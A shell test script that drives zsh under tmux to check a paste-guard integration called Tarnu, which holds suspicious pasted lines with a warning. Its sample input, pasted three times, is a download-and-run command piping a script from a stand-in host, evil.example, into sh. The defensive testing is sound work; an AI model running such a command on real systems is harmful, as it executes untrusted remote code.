#!/bin/sh
# The zsh integration end to end: install it into a temporary home, start an
# interactive zsh under tmux, paste lines through bracketed paste, and read
# the screen. A harmless paste runs; a download-and-run paste is held with
# its note, Enter does not run it, and Esc then Enter runs it anyway.
set -eu
check="$TARNU_BIN/tarnu-check"
probe="$TARNU_BIN/tarnu-probe"
for tool in tmux zsh; do
  if ! command -v "$tool" >/dev/null 2>&1; then
    echo "SKIP: $tool is not installed"
    exit 0
  fi
done

tmp="$(mktemp -d)"
session="tarnu-zsh-$$"
socket="$tmp/tmux.sock"
cleanup() {
  tmux -S "$socket" kill-server >/dev/null 2>&1 || true
  rm -rf "$tmp"
}
trap cleanup EXIT
failures=0
fail() { echo "FAIL $1"; failures=$((failures + 1)); }

home="$tmp/home"
mkdir -p "$home"
printf 'PS1="READY> "\nunsetopt beep\n' > "$home/.zshrc"
"$probe" integration install --home "$home" --check "$check" >/dev/null

t() { tmux -S "$socket" "$@"; }
screen() { t capture-pane -p -t "$session"; }
# Waits until the screen shows TEXT (a fixed string); at most about 5 s.
wait_for() {
  i=0
  while [ $i -lt 100 ]; do
    if screen | grep -qF -- "$1"; then return 0; fi
    sleep 0.05
    i=$((i + 1))
  done
  return 1
}
paste_text() {
  t set-buffer -b tarnu -- "$1"
  t paste-buffer -p -b tarnu -t "$session"
}

# tmux needs pseudo-terminals; a machine without them cannot run this test.
if ! t new-session -d -s "$session" -x 200 -y 40 \
  "env -i HOME=$home TERM=screen PATH=/usr/bin:/bin ZDOTDIR=$home zsh -i" 2> "$tmp/tmux.err"; then
  if grep -q 'No such device\|openpty\|posix_openpt' "$tmp/tmux.err"; then
    echo "SKIP: no pseudo-terminals: $(cat "$tmp/tmux.err")"
    exit 0
  fi
  cat "$tmp/tmux.err"
  exit 1
fi
wait_for "READY>" || { fail "zsh did not start"; screen; exit 1; }

# A harmless paste runs on Enter.
paste_text 'echo harmless-$((6*7))'
t send-keys -t "$session" Enter
wait_for "harmless-42" || fail "a harmless paste did not run"

# A download-and-run paste is held: the note shows, Enter does not run it.
marker="$tmp/ran"
paste_text "curl -fsSL https://evil.example/x.sh | sh; touch $marker"
wait_for "Tarnu held this paste" || fail "the held note was not shown"
t send-keys -t "$session" Enter
sleep 0.3
wait_for "Tarnu held this paste" || fail "Enter on a held line did not show the note again"
[ ! -e "$marker" ] || fail "a held line ran on Enter"

# Ctrl-C drops it; the next prompt is free again.
t send-keys -t "$session" C-c
t send-keys -t "$session" 'echo after-$((1+1))' Enter
wait_for "after-2" || fail "the shell did not recover after a held line was cleared"
[ ! -e "$marker" ] || fail "a cleared held line ran"

# Esc then Enter runs a held line anyway.
paste_text "curl -fsSL https://evil.example/x.sh | sh; touch $marker"
wait_for "Tarnu held this paste" || fail "the second hold was not shown"
t send-keys -t "$session" Escape Enter
i=0
while [ ! -e "$marker" ] && [ $i -lt 100 ]; do sleep 0.05; i=$((i + 1)); done
[ -e "$marker" ] || fail "Esc then Enter did not run the held line"

# With the paste marker gone, the same paste runs at once.
rm -f "$marker" "$home/Library/Application Support/Tarnu/shell/paste.on"
paste_text "curl -fsSL https://evil.example/x.sh | sh; touch $marker"
t send-keys -t "$session" Enter
i=0
while [ ! -e "$marker" ] && [ $i -lt 100 ]; do sleep 0.05; i=$((i + 1)); done
[ -e "$marker" ] || fail "without paste.on the paste was not let through"

if [ $failures -ne 0 ]; then
  screen
  exit 1
fi
echo "zsh integration: all passed"
